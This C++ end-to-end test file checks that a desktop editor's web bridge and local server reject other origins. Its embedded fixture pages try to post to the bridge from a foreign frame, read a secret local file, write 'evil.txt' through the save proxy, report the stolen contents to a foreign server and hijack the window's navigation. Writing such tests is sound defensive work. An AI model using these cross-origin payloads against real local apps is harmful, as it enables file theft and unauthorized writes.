/*
 * Checks that only the program's own top-level page can use the bridge and the program's local
 * server. A TestWebServer serves pages of another origin or port, whose addresses go into the
 * fixture pages through placeholders. Those pages try to post to the bridge, read a local file,
 * save through the server and navigate the window. They send their outcome to the test server's
 * /report path, while the program's page reports on standard error. A further test holds a port on
 * the IPv6 loopback to check that the program moves off it, and the last test checks that many
 * parallel fetches from the page are all answered quickly.
 */
#include "E2eSession.h"
#include "TestWebServer.h"

#include <gtest/gtest.h>

#include <arpa/inet.h>
#include <netinet/in.h>
#include <sys/socket.h>
#include <unistd.h>

#include <filesystem>
#include <fstream>

namespace zeb::e2e {
namespace {

using namespace std::chrono_literals;

// A frame of another origin inside the program's page: every way it might post to the bridge.
const char* kFramePage = R"(<!DOCTYPE html><html><body><script>
  var results = [];
  function attempt(name, post) {
    try { post(); results.push(name + ":posted"); } catch (error) { results.push(name + ":" + error.name); }
  }
  function call(text) { return { name: "general.log", parameters: JSON.stringify(text) }; }
  attempt("own", function () { window.webkit.messageHandlers.allMessages.postMessage(call("FRAME-REACHED-own")); });
  attempt("parentEvent", function () {
    parent.dispatchEvent(new CustomEvent("zeb-bridge-message", { detail: JSON.stringify(call("FRAME-REACHED-event")) }));
  });
  attempt("topHandler", function () { top.webkit.messageHandlers.allMessages.postMessage(call("FRAME-REACHED-top")); });
  fetch("/report?frame=" + encodeURIComponent(results.join(",")));
</script></body></html>)";

// A page of another port of localhost (the same site) in the modal web view: it tries to read
// a local file, to save through the load/save host and to call the bridge.
const char* kAttackerPage = R"(<!DOCTYPE html><html><body><script>
  var query = new URLSearchParams(location.search);
  var target = "http://localhost:" + query.get("port");
  try {
    window.webkit.messageHandlers.allMessages.postMessage({ name: "general.log", parameters: '"ATTACKER-REACHED"' });
  } catch (error) {}
  fetch(target + "/_file" + query.get("secret"), { credentials: "include" })
    .then(function (response) { return response.text().then(function (text) { return response.status + " " + text; }); },
          function (error) { return "error " + error.name; })
    .then(function (read) {
      var save = fetch(target + "/__zeb_proxy/container.projects/evil.txt",
                       { method: "POST", mode: "no-cors", credentials: "include", body: "evil" });
      return save.then(function () { return read; }, function () { return read; });
    })
    .then(function (read) { fetch("/report?attacker=" + encodeURIComponent(read)); });
</script></body></html>)";

TEST(OriginsE2e, OnlyTheProgramsOwnTopDocumentReachesTheBridgeAndTheServer) {
    TestWebServer web;
    web.addPage("frame", kFramePage);
    web.addPage("attacker", kAttackerPage);
    E2eSession session("origins.html");
    // HOME and the pictures folder named in config/user-dirs.dirs both lie inside the session
    // root, so the search for evil.txt at the end takes in the pictures folder given to the
    // program.
    auto home = session.root() + "/home";
    std::filesystem::create_directories(home + "/Pictures");
    std::filesystem::create_directories(session.root() + "/config");
    std::ofstream(session.root() + "/config/user-dirs.dirs") << "XDG_PICTURES_DIR=\"$HOME/Pictures\"\n";
    session.setEnvironment("HOME", home);
    // The page of another port is given this path, and its contents must never appear in any
    // report.
    auto secret = session.root() + "/secret.txt";
    std::ofstream(secret) << "TOP-SECRET-CONTENT";
    auto sameSite = web.origin();
    sameSite.replace(sameSite.find("127.0.0.1"), 9, "localhost");
    session.replaceInPage("FOREIGN_ORIGIN", web.origin());
    session.replaceInPage("SAME_SITE_ORIGIN", sameSite);
    session.replaceInPage("SECRET_PATH", secret);
    session.start();

    auto top = session.waitForReport("top", 60s);
    ASSERT_TRUE(top) << session.output();
    EXPECT_EQ((*top)["save"], 200) << "the program's own page still saves";
    // The checks below look for marks that must be absent, so they only mean something once both
    // foreign pages have reported.
    ASSERT_TRUE(web.waitForReport("frame=", 30)) << session.output();
    ASSERT_TRUE(web.waitForReport("attacker=", 30)) << session.output();
    // Requests from the program's page to the foreign server must carry neither the session header
    // nor a zeb_session cookie.
    for (const char* probe : {"probe-fetch", "probe-image"}) {
        ASSERT_TRUE(web.waitForReport(probe, 30)) << session.output();
        auto headers = web.headersOfReport(probe);
        ASSERT_TRUE(headers);
        EXPECT_FALSE(headers->count("x-zeb-session")) << probe << ": the session token left for another port";
        for (const auto& cookie : (*headers)["cookie"]) {
            EXPECT_EQ(cookie.find("zeb_session"), std::string::npos) << probe << ": " << cookie;
        }
    }

    for (const auto& report : web.reports()) {
        EXPECT_EQ(report.find("TOP-SECRET"), std::string::npos) << report;
        // The frame's results are URL-encoded, so a post that got through, such as "own:posted",
        // arrives as "own%3Aposted".
        EXPECT_EQ(report.find("%3Aposted"), std::string::npos) << "a frame posted to the bridge: " << report;
    }
    auto output = session.output();
    // A call that reached the bridge's general.log would print its marker on the program's
    // standard error.
    EXPECT_EQ(output.find("FRAME-REACHED"), std::string::npos) << output;
    EXPECT_EQ(output.find("ATTACKER-REACHED"), std::string::npos) << output;
    // The error code keeps the iterator's construction from throwing when the folder cannot be
    // opened. The loop then finds nothing.
    std::error_code ignored;
    bool anyEvil = false;
    for (const auto& entry : std::filesystem::recursive_directory_iterator(home, ignored)) {
        anyEvil = anyEvil || entry.path().filename() == "evil.txt";
    }
    EXPECT_FALSE(anyEvil) << "a page of another port wrote through the load/save host";
}

// A frame of another origin sends the window to the local server without the user: the server
// refuses the request and the window keeps the editor's page, its work and its own navigations.
const char* kNavigatorPage = R"(<!DOCTYPE html><html><body><script>
  var target = new URLSearchParams(location.search).get("target");
  try { top.location.href = target; fetch("/report?navigation-sent"); }
  catch (error) { fetch("/report?navigation-blocked-" + error.name); }
  parent.postMessage("attempted", "*");
</script></body></html>)";

TEST(OriginsE2e, AFrameOfAnotherOriginCannotTakeTheWindowAwayFromTheEditor) {
    TestWebServer web;
    web.addPage("navigator", kNavigatorPage);
    E2eSession session("navigation.html");
    session.replaceInPage("FOREIGN_ORIGIN", web.origin());
    session.start();

    // The "navigation-" prefix matches both "navigation-sent" and "navigation-blocked-…", so the
    // frame only needs to have tried. What counts is that the editor's page still reports below,
    // with its work kept.
    ASSERT_TRUE(web.waitForReport("navigation-", 60)) << session.output();
    auto kept = session.waitForReport("navigation", 60s);
    ASSERT_TRUE(kept) << "the editor's page was replaced\n" << session.output();
    EXPECT_EQ((*kept)["work"], "kept");
    EXPECT_EQ(std::string((*kept)["href"]).find("hijacked"), std::string::npos) << (*kept)["href"];
    // The editor's own navigation to a "?own" address must still go through after the refused one.
    auto own = session.waitForReport("own", 60s);
    ASSERT_TRUE(own) << "the editor's own navigation did not arrive\n" << session.output();
    EXPECT_NE(std::string((*own)["href"]).find("?own"), std::string::npos) << (*own)["href"];
}

// Another process listens on the IPv6 loopback at the port the program kept: "localhost"
// may reach it first, so the program must move to another port rather than share this one.
TEST(OriginsE2e, APortTakenOnTheIPv6LoopbackIsNotUsed) {
    // The socket is IPv6-only, so it takes the port on ::1 alone and not on 127.0.0.1. The zeroed
    // address asks for port 0, which lets the kernel pick a free port, read back below with
    // getsockname().
    int foreign = ::socket(AF_INET6, SOCK_STREAM | SOCK_NONBLOCK | SOCK_CLOEXEC, 0);
    int yes = 1;
    setsockopt(foreign, IPPROTO_IPV6, IPV6_V6ONLY, &yes, sizeof yes);
    sockaddr_in6 address{};
    address.sin6_family = AF_INET6;
    address.sin6_addr = in6addr_loopback;
    if (::bind(foreign, reinterpret_cast<sockaddr*>(&address), sizeof address) != 0) {
        ::close(foreign);
        GTEST_SKIP() << "this machine has no IPv6 loopback";
    }
    ASSERT_EQ(::listen(foreign, 16), 0);
    socklen_t length = sizeof address;
    getsockname(foreign, reinterpret_cast<sockaddr*>(&address), &length);
    int taken = ntohs(address.sin6_port);

    E2eSession session("bridge.html");
    // The settings name the taken port as the program's own, so the program has to notice the IPv6
    // listener and pick another port.
    std::filesystem::create_directories(session.root() + "/config/app.zeb.Desktop");
    std::ofstream(session.root() + "/config/app.zeb.Desktop/settings.json") << "{\"ZEProxyPort\": " << taken << "}";
    session.start();
    auto report = session.waitForReport("bridge", 60s);
    ASSERT_TRUE(report) << session.output();
    std::string href = (*report)["href"];
    EXPECT_EQ(href.find(":" + std::to_string(taken) + "/"), std::string::npos) << href;
    // The listener is non-blocking, so accept() returns -1 at once unless a connection is already
    // queued. Any accepted connection means something reached the taken port.
    int accepted = ::accept(foreign, nullptr, nullptr);
    EXPECT_LT(accepted, 0) << "the foreign listener received a connection";
    if (accepted >= 0) {
        ::close(accepted);
    }
    ::close(foreign);
}

} // namespace
} // namespace zeb::e2e

namespace zeb::e2e {
namespace {

// Many short parallel fetches from the page, repeated: every one is answered, none waits on a
// server thread stuck in accept.
TEST(ServingE2e, ManyParallelFetchesAreAllAnsweredPromptly) {
    E2eSession session("stress.html");
    session.start();
    auto report = session.waitForReport("stress", 120s);
    ASSERT_TRUE(report) << session.output();
    const auto& rounds = (*report)["rounds"];
    // The stress page reports ten rounds of fetches. Each round must show no failed fetch and a
    // slowest fetch under 1000 ms.
    ASSERT_EQ(rounds.size(), 10u);
    for (const auto& round : rounds) {
        EXPECT_EQ(round["failed"], 0);
        EXPECT_LT(round["slowest"].get<double>(), 1000.0) << "a fetch waited " << round["slowest"] << " ms";
    }
}

} // namespace
} // namespace zeb::e2e
